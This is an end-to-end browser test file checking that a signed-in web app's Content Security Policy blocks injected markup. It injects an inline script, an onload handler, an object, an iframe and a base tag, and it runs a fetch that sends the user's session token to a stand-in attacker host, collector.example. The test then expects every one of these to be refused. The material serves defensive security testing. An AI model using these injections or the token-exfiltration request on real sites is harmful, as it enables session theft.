import { ACCOUNTS, expect, storedToken, test } from "../support/launcher.ts";
import { signInToDesktops } from "../support/workspace.ts";

test("markup that gets into the signed-in page runs no script, loads no object or base, and sends the token nowhere", async ({ page, server, contentSecurity }) => {
  await signInToDesktops(page, server, ACCOUNTS.admin, "纽约旗舰店 01");
  const token = await storedToken(page);
  expect(token).toBeTruthy();

  const outcome = await page.evaluate(async (stolen) => {
    const ran: string[] = [];
    Object.assign(window, { ran });
    const script = document.createElement("script");
    script.textContent = "window.ran.push('inline script')";
    document.head.append(script);
    document.body.insertAdjacentHTML(
      "beforeend",
      `<img src="/assets/images/avatar.png" onload="window.ran.push('event handler')">` +
        `<object data="/assets/images/icon.svg" type="image/svg+xml"></object>` +
        `<iframe src="https://collector.example/frame"></iframe>`,
    );
    const baseBefore = document.baseURI;
    document.head.insertAdjacentHTML("afterbegin", `<base href="https://collector.example/">`);
    const sent = await fetch(`https://collector.example/t?${stolen}`).then(
      () => "sent",
      () => "refused",
    );
    await new Promise((resolve) => setTimeout(resolve, 300));
    return { ran, sent, baseKept: document.baseURI === baseBefore };
  }, token);

  expect(outcome).toEqual({ ran: [], sent: "refused", baseKept: true });
  const refused = (directive: string) => contentSecurity.some((refusal) => refusal.includes(directive));
  await expect.poll(() => ["script-src", "object-src", "frame-src", "connect-src", "base-uri"].filter((directive) => !refused(directive))).toEqual([]);
  // The page's own work went on: the desktop list is still there and fetched nothing foreign.
  await expect(page.getByRole("article", { name: "纽约旗舰店 01", exact: true })).toBeVisible();
  // These refusals were the point; the fixture checks that nothing else was refused.
  contentSecurity.length = 0;
});
